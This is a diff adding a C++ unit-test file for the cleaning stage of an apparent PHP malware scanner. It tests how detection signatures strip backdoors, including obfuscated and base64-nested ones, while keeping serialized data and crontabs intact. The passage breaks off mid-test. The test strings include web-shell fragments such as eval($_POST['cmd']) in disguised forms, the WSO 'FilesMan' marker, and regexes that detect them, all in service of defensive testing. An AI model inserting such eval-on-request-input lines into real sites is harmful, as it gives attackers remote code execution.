@@ -1,0 +1,784 @@
+#include "remedor/clean.hpp"
+
+#include <gtest/gtest.h>
+#include <zlib.h>
+
+#include <string>
+#include <vector>
+
+#include "utils/base64.hpp"
+#include "utils/deflate.hpp"
+#include "utils/log.hpp"
+#include "utils/text_file.hpp"
+
+using namespace kestrion;
+using namespace kestrion::remedor::clean;
+using kestrion::pcre2_utils::Pcre2Code;
+using kestrion::pcre2_utils::Pcre2MatchContext;
+using kestrion::remedor::content::ContentObject;
+using kestrion::remedor::content::ViewFunctions;
+using kestrion::remedor::signatures::CleanSignature;
+using kestrion::remedor::signatures::FileMask;
+
+namespace {
+
+CleanSignature sig(std::string name, uint8_t type, std::string_view pattern,
+                   std::optional<std::string> replacement = std::nullopt, std::string_view mask = "") {
+    auto code = Pcre2Code::create(pattern, pcre2_utils::ALL_FLAGS);
+    EXPECT_TRUE(code) << pattern;
+    return CleanSignature{std::move(name), std::move(replacement), std::move(*code), std::move(*FileMask::parse(mask)),
+                          type};
+}
+
+Pcre2Code code(std::string_view pattern) { return std::move(*Pcre2Code::create(pattern, pcre2_utils::ALL_FLAGS)); }
+
+std::string b64(std::string_view s) { return utils::base64::encode(s); }
+
+std::string zlib_compress(std::string_view s) {
+    uLongf n = compressBound(static_cast<uLong>(s.size()));
+    std::string out(n, '\0');
+    compress(reinterpret_cast<Bytef*>(out.data()), &n, reinterpret_cast<const Bytef*>(s.data()),
+             static_cast<uLong>(s.size()));
+    out.resize(n);
+    return out;
+}
+
+// A settings record whose sandbox and goto unwrapper are fakes.
+CleanSettings fake_views(std::optional<std::string> deobfuscated, std::function<std::string(std::string_view)> unwrap,
+                         int* calls = nullptr) {
+    CleanSettings s;
+    s.view_functions = ViewFunctions{
+        [deobfuscated, calls](std::string_view, const php_vm::VmLimits&, uint64_t) {
+            if (calls) ++*calls;
+            return deobfuscated;
+        },
+        [unwrap, calls](std::string_view t) {
+            if (calls) ++*calls;
+            return unwrap(t);
+        },
+    };
+    return s;
+}
+
+CleanOutcome run(std::string_view content, const std::vector<CleanSignature>& sigs, std::string_view path = "/x.php",
+                 bool deobfuscate = false, bool crontab = false, const CleanSettings& settings = {}) {
+    return clean_content(content, path, sigs, deobfuscate, crontab, settings);
+}
+
+std::vector<MatchedSignature> names(std::initializer_list<MatchedSignature> l) { return l; }
+
+}  // namespace
+
+// ---------------------------------------------------------------------------
+// Serialized strings
+
+TEST(SerializedValues, ClearingEmptiesOnlyTheValueThatHoldsTheHit) {
+    struct Case {
+        std::string content;
+        std::string hit_text;  // the position is the first occurrence of this
+        std::optional<std::string> cleared;
+    };
+    const std::vector<Case> cases = {
+        {R"(a:2:{i:0;s:5:"hello";i:1;s:3:"abc";})", "ell", R"(a:2:{i:0;s:0:"";i:1;s:3:"abc";})"},
+        // SQL dump form: backslash before each quote; both stay.
+        {R"(('opt','a:1:{s:5:\"hello\";}'))", "ell", R"(('opt','a:1:{s:0:\"\";}'))"},
+        // A nested header inside a value: the outer one, which starts first, decides.
+        {R"(s:12:"s:2:"cd" xyz";)", "cd", R"(s:0:"";)"},
+        // On the quotes themselves: not inside the value.
+        {R"(x s:5:"hello" y)", "\"hello", std::nullopt},
+        {R"(x s:5:"hello" y)", "\" y", std::nullopt},
+        // Declared length runs past the end.
+        {R"(s:50:"short")", "hor", std::nullopt},
+        // A header after the hit is never read.
+        {R"(evil s:5:"hello")", "evil", std::nullopt},
+        // A length that does not fit 64 bits.
+        {R"(s:99999999999999999999999:"hello")", "ell", std::nullopt},
+        {"no serialized data here", "data", std::nullopt},
+    };
+    for (const auto& c : cases) {
+        size_t p = c.content.find(c.hit_text);
+        ASSERT_NE(p, std::string::npos) << c.content;
+        EXPECT_EQ(clear_serialized_value(c.content, p), c.cleared) << c.content;
+    }
+}
+
+TEST(SerializedValues, HeaderPositionIsReported) {
+    std::string s = R"(x:s:10:"0123456789";)";
+    auto sp = get_serialized_length(s, s.find('5'));
+    ASSERT_TRUE(sp);
+    EXPECT_EQ(sp->length, 10u);
+    EXPECT_EQ(sp->digits_at, 4u);
+    EXPECT_EQ(sp->digit_count, 2u);
+}
+
+// ---------------------------------------------------------------------------
+// apply_replacement
+
+TEST(ApplyReplacement, CorrectsSerializedLengthsOnlyWhenTheCutStaysInsideTheValue) {
+    struct Case {
+        std::string content;
+        std::string cut;  // first occurrence is the match
+        std::string replacement;
+        std::string expected;
+    };
+    const std::vector<Case> cases = {
+        {R"(a:1:{s:11:"hello world";})", "hello world", "hi", R"(a:1:{s:2:"hi";})"},
+        {R"(s:10:"0123456789";)", "5", "", R"(s:9:"012346789";)"},
+        {R"(s:9:"012345678";)", "4", "abcd", R"(s:12:"0123abcd5678";)"},
+        {R"(s:5:\"ab<x>\";)", "<x>", "", R"(s:2:\"ab\";)"},
+        // The cut runs past the closing quote: no length can be right, the
+        // declared one stays.
+        {R"(s:5:"ab<x>";s:1:"z";)", R"(<x>";s)", "", R"(s:5:"ab:1:"z";)"},
+        {"plain <x> text", "<x>", "[y]", "plain [y] text"},
+    };
+    for (const auto& c : cases) {
+        size_t s = c.content.find(c.cut);
+        ASSERT_NE(s, std::string::npos);
+        EXPECT_EQ(apply_replacement(c.content, c.replacement, s, s + c.cut.size(), false), c.expected) << c.content;
+    }
+}
+
+TEST(ApplyReplacement, CrontabCutsRemoveExactlyTheLinesTheMatchTouches) {
+    struct Case {
+        std::string content;
+        std::string cut;
+        std::string expected;
+    };
+    const std::vector<Case> cases = {
+        {"a\n* * * * * EVIL x\nb\n", "EVIL", "a\nb\n"},
+        {"a\n* * * * * EVIL", "EVIL", "a\n"},
+        {"* * * * * EVIL\nb\n", "EVIL", "b\n"},
+        // The match carries its own line feed: the next job stays.
+        {"a\n* * * * * EVIL\n0 1 * * * backup\n", "* * * * * EVIL\n", "a\n0 1 * * * backup\n"},
+        // The match starts with the previous line's line feed: that line stays.
+        {"0 1 * * * backup\n* * * * * EVIL\nb\n", "\n* * * * * EVIL", "0 1 * * * backup\nb\n"},
+        {"a\nEV\nIL\nb\n", "EV\nIL", "a\nb\n"},
+    };
+    for (const auto& c : cases) {
+        size_t s = c.content.find(c.cut);
+        ASSERT_NE(s, std::string::npos);
+        EXPECT_EQ(apply_replacement(c.content, "ignored", s, s + c.cut.size(), true), c.expected) << c.content;
+    }
+}
+
+TEST(ExpandBackreferences, DigitsAfterDollarPickGroups) {
+    const pcre2_utils::Groups groups = {std::string("whole"), std::string("one"), std::nullopt, std::string("3")};
+    const std::vector<std::pair<std::string, std::string>> cases = {
+        {"[$1]", "[one]"},     {"$12", "one2"},   {"$$1", "$one"}, {"a$", "a$"},
+        {"$x$0", "$xwhole"},   {"<$2>", "<>"},    {"$9", ""},      {"$3$1", "3one"},
+    };
+    for (const auto& [rep, want] : cases) EXPECT_EQ(expand_backreferences(rep, groups), want) << rep;
+}
+
+// ---------------------------------------------------------------------------
+// Empty PHP tags
+
+TEST(EmptyTags, TableRemovesEmptyPairsLoneTagsAndLeadingBlanks) {
+    const std::vector<std::pair<std::string, std::string>> cases = {
+        {"<?php ?>", ""},
+        {"<?PHP\n\n?>", ""},
+        {"a<? ?>b", "ab"},
+        {"  <?php\n", ""},
+        {"<?php <?php ", ""},
+        {"\n?>\n", ""},
+        {"\n\n<?php echo 1; ?>\n", "<?php echo 1; ?>\n"},
+        {"<?php echo 1; ?>  <?php ?>", "<?php echo 1; ?>  "},
+        {"\xEF\xBB\xBF\n\n", ""},
+        {"\xEF\xBB\xBF<?php echo 1;", "\xEF\xBB\xBF<?php echo 1;"},
+        {"<?php /* only a comment */ ?>", "<?php /* only a comment */ ?>"},
+        {"", ""},
+    };
+    for (const auto& [in, want] : cases) EXPECT_EQ(remove_empty_php_tags_bytes(in), want) << in;
+}
+
+TEST(EmptyTags, BlankTestLooksThroughComments) {
+    struct Case {
+        std::string in;
+        std::string out;
+        bool blank;
+    };
+    const std::vector<Case> cases = {
+        {"<?php /* only a comment */ ?>", "", true},
+        {"<?php\n// note\n", "", true},
+        {"<?php echo 1; // keep me\n", "<?php echo 1; // keep me\n", false},
+        {" \n\t", " \n\t", true},
+        // Invalid UTF-8 skips the comment-stripped test.
+        {"<?php // \xff\n", "<?php // \xff\n", false},
+    };
+    for (const auto& c : cases) {
+        std::string w = c.in;
+        EXPECT_EQ(apply_empty_tag_removal(w), c.blank) << c.in;
+        EXPECT_EQ(w, c.out) << c.in;
+    }
+}
+
+// ---------------------------------------------------------------------------
+// Mapping view excerpts back to raw bytes
+
+TEST(Mapping, ExcerptsAreFoundThroughDisguises) {
+    struct Case {
+        std::string raw;
+        std::string excerpt;
+        std::optional<std::string> covered;  // the raw text of the span
+    };
+    const std::vector<Case> cases = {
+        {"x; ev/*c*/al ( $a ); y", "eval($a)", "ev/*c*/al ( $a )"},
+        {"$x = @eval( $a);", "$x=eval($a)", "$x = @eval( $a)"},
+        {"$f = 'ev' . 'al';", "'eval'", "'ev' . 'al'"},
+        {"$f = \"ev\"+'al';", "\"eval'", "\"ev\"+'al'"},
+        {"\\x65val($a)", "eval($a)", "\\x65val($a)"},
+        {"\\145val($a)", "eval($a)", "\\145val($a)"},
+        {"%65val($a)", "eval($a)", "%65val($a)"},
+        {"x \xD0\xB5val($a)", "eval($a)", "\xD0\xB5val($a)"},  // Cyrillic small ie
+        {"caf\xE9;", "caf\xC3\xA9;", "caf\xE9;"},                 // Latin-1 byte, UTF-8 excerpt
+        {"eval( // why\n $a)", "eval($a)", "eval( // why\n $a)"},
+        {"eval( # why\n $a)", "eval($a)", "eval( # why\n $a)"},
+        {"a" + std::string(200, ' ') + "b", "a b", "a" + std::string(200, ' ') + "b"},
+        {"a" + std::string(201, ' ') + "b", "a b", std::nullopt},
+        {"\\xe9val", "\xC3\xA9val", std::nullopt},  // escapes of 0x80 and above are not read
+        {"nothing alike", "eval($a)", std::nullopt},
+        {"eval($a)", "", std::nullopt},
+    };
+    auto first = find_normalized_text_in_raw("a eval($a) b eval($a)", "eval($a)");
+    ASSERT_TRUE(first);
+    EXPECT_EQ(first->first, 2u);
+    // A walk that starts on an at-sign skips it.
+    WorkBudget budget;
+    auto at = try_fuzzy_match_at("x @eval( $a)", "eval($a)", 2, budget);
+    ASSERT_TRUE(at);
+    EXPECT_EQ(at->first, 3u);
+    for (const auto& c : cases) {
+        auto sp = find_normalized_text_in_raw(c.raw, c.excerpt);
+        if (!c.covered) {
+            EXPECT_FALSE(sp) << c.raw;
+            continue;
+        }
+        ASSERT_TRUE(sp) << c.raw;
+        EXPECT_EQ(c.raw.substr(sp->first, sp->second - sp->first), *c.covered) << c.raw;
+    }
+}
+
+TEST(Mapping, EscapeReadersAndConcatBoundaries) {
+    EXPECT_EQ(try_parse_hex_escape("\\x41", 0)->value, 0x41);
+    EXPECT_EQ(try_parse_hex_escape("\\x4", 0)->consumed, 3u);
+    EXPECT_FALSE(try_parse_hex_escape("\\x80", 0));
+    EXPECT_FALSE(try_parse_hex_escape("\\x", 0));
+    EXPECT_EQ(try_parse_octal_escape("\\101", 0)->consumed, 4u);
+    EXPECT_EQ(try_parse_octal_escape("\\12x", 0)->value, 012);
+    EXPECT_FALSE(try_parse_octal_escape("\\200", 0));
+    EXPECT_EQ(try_parse_url_encoding("%2F", 0)->value, '/');
+    EXPECT_FALSE(try_parse_url_encoding("%C3", 0));
+    EXPECT_TRUE(is_string_concat_boundary("'a' . 'b'", 2));
+    EXPECT_TRUE(is_string_concat_boundary("'a'+\"b\"", 2));
+    EXPECT_FALSE(is_string_concat_boundary("'a' , 'b'", 2));
+    EXPECT_FALSE(is_string_concat_boundary("'a'\t.'b'", 2));
+    EXPECT_EQ(string_concat_skip_len("'a' . 'b'", 2), 5u);
+}
+
+TEST(Mapping, BacktrackSkipsBlanksAndATrailingBlockComment) {
+    WorkBudget budget;
+    EXPECT_EQ(backtrack_over_whitespace_and_comments("ab  /* c */  x", 13, budget), 2u);
+    EXPECT_EQ(backtrack_over_whitespace_and_comments("ab   x", 5, budget), 2u);
+    EXPECT_EQ(backtrack_over_whitespace_and_comments("   x", 3, budget), 0u);
+    EXPECT_EQ(backtrack_over_whitespace_and_comments("ab */ x", 6, budget), 5u);
+}
+
+TEST(Mapping, HostileInputSpendsTheBudgetAndGivesUp) {
+    // Every "a" starts a walk that runs far before it fails at the end.
+    std::string raw;
+    for (int i = 0; i < 200'000; ++i) raw += "a\t";
+    std::string excerpt;
+    for (int i = 0; i < 20'000; ++i) excerpt += "a ";
+    excerpt += "b";
+    WorkBudget budget;
+    EXPECT_FALSE(find_normalized_text_in_raw(raw, excerpt, budget));
+    EXPECT_TRUE(budget.exhausted());
+
+    // The same walk on a small input fits easily.
+    WorkBudget fresh;
+    EXPECT_TRUE(find_normalized_text_in_raw("x a\ta\tb", "a a b", fresh));
+    EXPECT_FALSE(fresh.exhausted());
+}
+
+TEST(Mapping, InnerOutcomes) {
+    auto ctx = Pcre2MatchContext::for_scanning();
+    WorkBudget budget;
+    uint32_t noop = 7;
+    {
+        // Mapped through a comment: only the raw span is replaced.
+        std::string w = "<?php ev/**/al($a); echo 1;";
+        EXPECT_EQ(try_normalized_match_inner(w, code(R"(eval\(\$a\);)"), "", "<?php eval($a);echo 1;", ctx, false,
+                                             noop, ViewKind::Normalized, budget),
+                  InnerOutcome::Replaced);
+        EXPECT_EQ(w, "<?php  echo 1;");
+        EXPECT_EQ(noop, 0u);
+    }
+    {
+        // The raw span is less than half the view match.
+        std::string w = "a b";
+        std::string view = "a" + std::string(10, ' ') + "b";
+        EXPECT_EQ(try_normalized_match_inner(w, code("a +b"), "", view, ctx, false, noop, ViewKind::Normalized, budget),
+                  InnerOutcome::MatchedNotReplaced);
+        EXPECT_EQ(w, "a b");
+    }
+    {
+        // Unmappable, but the match covers 90 % of a normalised view: the
+        // whole content is replaced; not for a derived view.
+        std::string view = "0123456789";
+        std::string w = "raw text unlike the view";
+        EXPECT_EQ(try_normalized_match_inner(w, code("\\d{9}"), "[$0]", view, ctx, false, noop, ViewKind::Derived,
+                                             budget),
+                  InnerOutcome::MatchedNotReplaced);
+        EXPECT_EQ(try_normalized_match_inner(w, code("\\d{9}"), "[$0]", view, ctx, false, noop, ViewKind::Normalized,
+                                             budget),
+                  InnerOutcome::Replaced);
+        EXPECT_EQ(w, "[012345678]");
+    }
+    {
+        std::string w = "abc";
+        EXPECT_EQ(try_normalized_match_inner(w, code("zzz"), "", "abc", ctx, false, noop, ViewKind::Normalized, budget),
+                  InnerOutcome::NoMatch);
+        EXPECT_EQ(try_normalized_match_inner(w, code("x*"), "", "abc", ctx, false, noop, ViewKind::Normalized, budget),
+                  InnerOutcome::MatchedNotReplaced);
+    }
+    {
+        // A spent budget maps nothing more by walking.
+        WorkBudget spent(0);
+        spent.spend(1);
+        std::string w = "<?php ev/**/al($a);";
+        EXPECT_EQ(try_normalized_match_inner(w, code(R"(eval\(\$a\);)"), "", "<?php eval($a);", ctx, false, noop,
+                                             ViewKind::Normalized, spent),
+                  InnerOutcome::MatchedNotReplaced);
+        EXPECT_EQ(w, "<?php ev/**/al($a);");
+    }
+}
+
+TEST(Mapping, ViewOnlyHitsAndGotoBlocks) {
+    auto ctx = Pcre2MatchContext::for_scanning();
+    ContentObject obj("<?php ev/**/al($x);", false);
+    EXPECT_EQ(pattern_matches_any_normalized_with_pos(code(R"(eval\(\$x)"), obj, ctx), 6u);
+    EXPECT_FALSE(pattern_matches_any_normalized_with_pos(code("ev/"), obj, ctx));
+
+    std::string w = "anything";
+    EXPECT_FALSE(try_goto_block_replacement(w, code("abcd"), "abcdefghi", ctx));
+    EXPECT_EQ(w, "anything");
+    EXPECT_TRUE(try_goto_block_replacement(w, code("abcd"), "abcdefgh", ctx));
+    EXPECT_EQ(w, "");
+}
+
+// ---------------------------------------------------------------------------
+// Base64 statement blocks
+
+namespace {
+
+std::string eval_b64(std::string_view payload) { return "eval(base64_decode('" + b64(payload) + "'));"; }
+
+}  // namespace
+
+TEST(Base64Blocks, StatementsAreDecodedAndReplacedWhole) {
+    auto ctx = Pcre2MatchContext::for_scanning();
+    auto evil = code(R"(evil_payload\(\))");
+    struct Case {
+        std::string name;
+        std::string working;
+        bool replaced;
+        std::string expected;
+    };
+    const std::string tail = "\necho 'fine';\n";
+    std::string inflated = "eval(gzinflate(base64_decode('" + b64(utils::deflate::deflate_raw("evil_payload();")) + "')));";
+    std::string uncompressed =
+        "eval(gzuncompress(base64_decode('" + b64(zlib_compress("<?php evil_payload();")) + "')));";
+    std::string nested = eval_b64("<?php " + eval_b64("evil_payload();"));
+    std::string nested22 = "evil_payload();";
+    for (int i = 0; i < 22; ++i) nested22 = eval_b64(nested22);
+    std::string nested21 = "evil_payload();";
+    for (int i = 0; i < 21; ++i) nested21 = eval_b64(nested21);
+    const std::vector<Case> cases = {
+        {"plain", "<?php " + eval_b64("evil_payload();") + tail, true, "<?php " + tail},
+        {"raw deflate", "<?php " + inflated + tail, true, "<?php " + tail},
+        {"zlib", "<?php " + uncompressed + tail, true, "<?php " + tail},
+        {"nested", "<?php " + nested + tail, true, "<?php " + tail},
+        {"21 layers", "<?php " + nested21 + tail, true, "<?php " + tail},
+        {"22 layers", "<?php " + nested22 + tail, false, ""},
+        {"literal of 10 bytes", "<?php eval(base64_decode('ZXZpbF9wYX'));", false, ""},
+        {"hyphen in literal", "<?php eval(base64_decode('ZXZpbF9w-YXlsb2FkKCk7'));", false, ""},
+        {"missing parenthesis", "<?php eval(base64_decode('" + b64("evil_payload();") + "');", false, ""},
+        {"payload elsewhere", "<?php " + eval_b64("harmless();") + tail, false, ""},
+    };
+    for (const auto& c : cases) {
+        std::string w = c.working;
+        WorkBudget budget;
+        EXPECT_EQ(try_base64_block_replacement(w, evil, "", ctx, false, budget), c.replaced) << c.name;
+        EXPECT_EQ(w, c.replaced ? c.expected : c.working) << c.name;
+    }
+}
+
+TEST(Base64Blocks, PayloadIsTriedTogetherWithTheRestOfTheFile) {
+    auto ctx = Pcre2MatchContext::for_scanning();
+    // Only the payload and the code after it together match.
+    auto pattern = code(R"(\$kk=1;\s*run\(\$kk\);)");
+    std::string w = "<?php " + eval_b64("$kk = 1;") + " run($kk);";
+    WorkBudget budget;
+    EXPECT_TRUE(try_base64_block_replacement(w, pattern, "", ctx, false, budget));
+    EXPECT_EQ(w, "<?php ");
+
+    // A statement at the very start is never combined.
+    std::string at_start = eval_b64("$kk = 1;") + " run($kk);";
+    std::string w2 = at_start;
+    EXPECT_FALSE(try_base64_block_replacement(w2, pattern, "", ctx, false, budget));
+    EXPECT_EQ(w2, at_start);
+}
+
+// ---------------------------------------------------------------------------
+// clean_content
+
+TEST(CleanContent, NothingMatches) {
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("s0", 0, "evil_code"));
+    sigs.push_back(sig("s1", 1, "evil_file"));
+    for (std::string in : {"<?php echo 1;\n", "", " \n"}) {
+        auto out = run(in, sigs);
+        EXPECT_TRUE(out.matches.empty());
+        EXPECT_EQ(out.content, in);
+        EXPECT_EQ(out.empty, in.find_first_not_of(" \n") == std::string::npos);
+        EXPECT_FALSE(out.uncleanable);
+    }
+}
+
+TEST(CleanContent, RawCutsWithReplacementsAndBackReferences) {
+    const std::string head = "<?php\n// header\n$a = 1;\n";
+    const std::string rest = "function f() { return 2; }\n";
+    struct Case {
+        std::string name;
+        std::string pattern;
+        std::optional<std::string> replacement;
+        std::string injected;
+        std::string expected_middle;
+    };
+    const std::vector<Case> cases = {
+        {"cut", R"(@?eval\(\$_POST\[\w+\]\);\n)", std::nullopt, "@eval($_POST[x]);\n", ""},
+        {"replacement", R"(@?eval\(\$_POST\[\w+\]\);)", "/* removed */", "@eval($_POST[x]);\n", "/* removed */\n"},
+        {"back-reference", R"(\$(\w+) = base64_decode\('[^']*'\); eval\(\$\1\);)", "$$1 = '';",
+         "$p = base64_decode('ZXZpbA=='); eval($p);\n", "$p = '';\n"},
+        {"every occurrence", R"(<!--x-->)", std::nullopt, "<!--x-->$b = 1;<!--x-->\n", "$b = 1;\n"},
+        // Bytes that are not UTF-8 come back as they were.
+        {"non-UTF-8 group", "EVIL\\((\\S+)\\)", "$1", "EVIL(\xE9t\xE9)\n", "\xE9t\xE9\n"},
+    };
+    for (const auto& c : cases) {
+        std::vector<CleanSignature> sigs;
+        sigs.push_back(sig("S", 0, c.pattern, c.replacement));
+        auto out = run(head + c.injected + rest, sigs);
+        ASSERT_TRUE(out.content) << c.name;
+        EXPECT_EQ(*out.content, head + c.expected_middle + rest) << c.name;
+        EXPECT_EQ(out.matches, names({{"S", false, 0}})) << c.name;
+        EXPECT_FALSE(out.empty);
+    }
+}
+
+TEST(CleanContent, ReplacementOfAnOpenTagKeepsOneBlank) {
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("S", 0, R"(<\?php /\*x\*/)", "  <?php \n"));
+    auto out = run("<?php /*x*/echo 1;", sigs);
+    EXPECT_EQ(out.content, "<?php echo 1;");
+}
+
+TEST(CleanContent, MatchesOnlyTheNormalisedViewSeesAreCutFromTheRawBytes) {
+    const std::string head = "<?php\n$keep = 'value'; // ok\n";
+    const std::string tail = "\necho $keep;\n";
+    const std::vector<std::pair<std::string, std::string>> disguises = {
+        {"comments and blanks", "ev/* x */al ( $_POST['cmd'] ) ;"},
+        {"at-sign and line break", "@eval(\n  $_POST['cmd']\n);"},
+        {"hex escapes", "\\x65\\x76al($_POST['cmd']);"},
+        {"octal escapes", "\\145\\166al($_POST['cmd']);"},
+        {"concatenation", "eval($_POST['c' . 'm'.'d']);"},
+    };
+    for (const auto& [name, injected] : disguises) {
+        std::vector<CleanSignature> sigs;
+        sigs.push_back(sig("BKD", 0, R"(eval\(\$_POST\['cmd'\]\);)"));
+        auto out = run(head + injected + tail, sigs);
+        ASSERT_TRUE(out.content) << name;
+        EXPECT_EQ(*out.content, head + tail) << name;
+        EXPECT_EQ(out.matches, names({{"BKD", false, 0}})) << name;
+        EXPECT_FALSE(out.uncleanable) << name;
+    }
+}
+
+TEST(CleanContent, WholeFileSignatures) {
+    const std::string b64_shell = "<?php eval(base64_decode('" + b64("$default_action = 'FilesMan';") + "'));";
+    struct Case {
+        std::string name;
+        uint8_t type;
+        std::string content;
+        bool condemned;
+    };
+    const std::vector<Case> cases = {
+        {"type 1 on raw bytes", 1, "<?php $default_action = 'FilesMan'; echo 1;", true},
+        // Type 1 does not consult the plain normalised view.
+        {"type 1 through comments", 1, "<?php $default_action /**/ = 'FilesMan'; echo 1;", false},
+        {"type 1 on the base64 view", 1, b64_shell, true},
+        {"type 3 on the normalised view", 3, "<?php $default_action /**/ = 'FilesMan'; echo 1;", true},
+        {"type 3 on the base64 view", 3, b64_shell, true},
+        {"no hit", 1, "<?php $default_action = 'Other';", false},
+    };
+    for (const auto& c : cases) {
+        std::vector<CleanSignature> sigs;
+        sigs.push_back(sig("WSO", c.type, R"(\$default_action=(['"])FilesMan\1;|\$default_action = 'FilesMan';)"));
+        sigs.push_back(sig("later", 0, "echo 1;"));
+        auto out = run(c.content, sigs);
+        if (c.condemned) {
+            EXPECT_FALSE(out.content) << c.name;
+            EXPECT_TRUE(out.empty) << c.name;
+            EXPECT_EQ(out.matches, names({{"WSO", true, c.type}})) << c.name;
+        } else {
+            EXPECT_TRUE(out.content) << c.name;
+        }
+    }
+}
+
+TEST(CleanContent, ViewsOnlySignatureIgnoresRawOnlyMatches) {
+    std::vector<CleanSignature> sigs;
+    // Only the raw text holds the comment; every view drops it.
+    sigs.push_back(sig("V", 3, R"(/\* marker \*/)"));
+    auto out = run("<?php /* marker */ echo 1;", sigs);
+    EXPECT_TRUE(out.matches.empty());
+    EXPECT_EQ(out.content, "<?php /* marker */ echo 1;");
+}
+
+TEST(CleanContent, WholeFileHitInsideASerializedValueClearsOnlyThatValue) {
+    const std::string before = "<?php $o = 'a:2:{s:3:\"one\";s:";
+    const std::string after = ";}';\n";
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("JS", 1, R"(<script>evil\(\)</script>)"));
+    auto out = run(before + "24:\"x<script>evil()</script>\"" + after, sigs);
+    ASSERT_TRUE(out.content);
+    EXPECT_EQ(*out.content, before + "0:\"\"" + after);
+    EXPECT_EQ(out.matches, names({{"JS", false, 1}}));
+
+    // Outside any serialized value the file is condemned.
+    out = run("<?php echo 1; ?><script>evil()</script>", sigs);
+    EXPECT_FALSE(out.content);
+    EXPECT_EQ(out.matches, names({{"JS", true, 1}}));
+
+    // Found in a view only: carried back to the same value in the raw bytes.
+    std::vector<CleanSignature> views_only;
+    views_only.push_back(sig("JS", 3, R"(<script>evil\(\)</script>)"));
+    out = run(before + "27:\"x<script>ev'.'il()</script>\"" + after, views_only);
+    ASSERT_TRUE(out.content);
+    EXPECT_EQ(*out.content, before + "0:\"\"" + after);
+    EXPECT_EQ(out.matches, names({{"JS", false, 3}}));
+}
+
+TEST(CleanContent, ViewHitThatCannotBeCarriedBackNeverClearsAnUnrelatedValue) {
+    // The hit stands in the base64 view at an offset that, in the raw bytes,
+    // falls inside an innocent serialized value; that value must stay.
+    const std::string content = "<?php /*" + std::string(40, ' ') + "*/ $o = 's:100:\"" + std::string(100, 'v') +
+                                "\"'; eval(base64_decode('" + b64("FilesMan();") + "'));";
+    ContentObject views(content, false);
+    ASSERT_TRUE(views.base64_expanded());
+    size_t view_pos = views.base64_expanded()->find("FilesMan");
+    ASSERT_NE(view_pos, std::string::npos);
+    ASSERT_TRUE(get_serialized_length(content, view_pos)) << "the offset must fall inside the value";
+
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("WSO", 1, R"(FilesMan\(\);)"));
+    auto out = run(content, sigs);
+    EXPECT_FALSE(out.content);
+    EXPECT_EQ(out.matches, names({{"WSO", true, 1}}));
+}
+
+TEST(CleanContent, BlankResults) {
+    {
+        // Left blank in the first pass: whole-file.
+        std::vector<CleanSignature> sigs;
+        sigs.push_back(sig("S", 0, R"(eval\(\$_POST\[1\]\);)"));
+        auto out = run("<?php eval($_POST[1]); ?>\n", sigs);
+        EXPECT_FALSE(out.content);
+        EXPECT_TRUE(out.empty);
+        EXPECT_EQ(out.matches, names({{"S", true, 0}}));
+    }
+    {
+        // Left blank in the third pass: not whole-file.
+        std::vector<CleanSignature> sigs;
+        sigs.push_back(sig("S", 0, R"(x\d;)"));
+        auto out = run("<?php x1;x2;x3; ?>", sigs);
+        EXPECT_FALSE(out.content);
+        EXPECT_TRUE(out.empty);
+        EXPECT_EQ(out.matches, names({{"S", false, 0}}));
+    }
+}
+
+TEST(CleanContent, LoopBounds) {
+    {
+        // A replacement that reproduces its match: twenty no-ops, reported.
+        std::vector<CleanSignature> sigs;
+        sigs.push_back(sig("S", 0, "same", "same"));
+        auto out = run("\n\n<?php same; ?>", sigs);
+        EXPECT_EQ(out.content, "<?php same; ?>");
+        EXPECT_EQ(out.matches, names({{"S", false, 0}}));
+    }
+    {
+        // An empty match ends the loop at once.
+        std::vector<CleanSignature> sigs;
+        sigs.push_back(sig("S", 0, "x*", "y"));
+        auto out = run("<?php echo 1;", sigs);
+        EXPECT_EQ(out.content, "<?php echo 1;");
+        EXPECT_TRUE(out.matches.empty());
+    }
+    {
+        // A match-limit error changes nothing and is not uncleanable.
+        std::vector<CleanSignature> sigs;
+        sigs.push_back(sig("S", 0, "(a|aa)+$"));
+        std::string in = std::string(60, 'a') + "!";
+        auto out = run(in, sigs);
+        EXPECT_EQ(out.content, in);
+        EXPECT_TRUE(out.matches.empty());
+        EXPECT_FALSE(out.uncleanable);
+    }
+}
+
+TEST(CleanContent, MaskDecidesWhetherASignatureIsTried) {
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("PHP", 0, "evil;", std::nullopt, "FELMARK_PHP"));
+    sigs.push_back(sig("CUSTOM", 1, "evil;", std::nullopt, R"(\.inc$)"));
+    EXPECT_EQ(run("<?php evil;", sigs, "/site/readme.html").content, "<?php evil;");
+    EXPECT_EQ(run("<?php evil; echo 1;", sigs, "/site/a.php").content, "<?php  echo 1;");
+    EXPECT_FALSE(run("<?php evil;", sigs, "/site/a.inc").content);
+}
+
+TEST(CleanContent, UncleanableWhenAViewMatchCannotBeReplaced) {
+    // The base64 view sees the payload, but the raw statement has blanks the
+    // block replacement does not accept, and the payload is nowhere in the raw bytes.
+    std::string in = "<?php eval ( base64_decode('" + b64("evil_payload();") + "')); echo 1;";
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("S", 0, R"(evil_payload\(\);)"));
+    auto out = run(in, sigs);
+    EXPECT_TRUE(out.uncleanable);
+    EXPECT_TRUE(out.matches.empty());
+    EXPECT_EQ(out.content, in);
+
+    // The same statement without blanks is cut whole.
+    std::string plain = "<?php eval(base64_decode('" + b64("evil_payload();") + "')); echo 1;";
+    out = run(plain, sigs);
+    EXPECT_FALSE(out.uncleanable);
+    EXPECT_EQ(out.content, "<?php  echo 1;");
+}
+
+TEST(CleanContent, SpentBudgetLeavesAViewMatchUncleanable) {
+    std::vector<CleanSignature> sigs;
+    sigs.push_back(sig("BKD", 0, R"(eval\(\$_POST\['cmd'\]\);)"));
+    const std::string in = "<?php ev/* x */al ( $_POST['cmd'] ) ; echo 1;";
+    CleanSettings tight;
+    tight.mapping_budget = 3;
+    auto out = run(in, sigs, "/x.php", false, false, tight);
+    EXPECT_TRUE(out.uncleanable);
+    EXPECT_EQ(out.content, in);
+    EXPECT_EQ(run(in, sigs).content, "<?php  echo 1;");
+}
+
+TEST(CleanContent, HostileFileEndsUncleanableInsteadOfStalling) {
+    // The normalised view holds MAMA...b once (comments dropped); before it
+    // stand ten thousand overlapping look-alikes (Cyrillic A) that the regex
+    // rejects at once but that every mapping walk follows to their end.
+    constexpr int N = 10'000;
+    std::string in = "<?php\n";
+    for (int i = 0; i < N; ++i) in += "M\xD0\x90";
